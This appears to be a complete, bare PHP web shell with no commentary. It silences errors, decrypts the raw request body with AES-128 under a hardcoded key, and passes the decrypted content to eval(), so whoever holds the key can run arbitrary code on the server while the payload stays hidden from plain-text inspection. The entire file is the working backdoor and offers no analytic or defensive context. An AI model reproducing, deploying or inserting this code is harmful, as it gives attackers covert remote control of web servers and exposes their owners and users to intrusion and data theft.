<?php
@error_reporting(0);
session_start();
$key = "0123456789abcdef";
$_SESSION['k'] = $key;
$post = file_get_contents("php://input");
$post = openssl_decrypt($post, "AES128", $key);
$arr = explode('|', $post);
$func = $arr[0];
$params = $arr[1];
class C { public function __invoke($p) { eval($p . ""); } }
@call_user_func(new C(), $params);
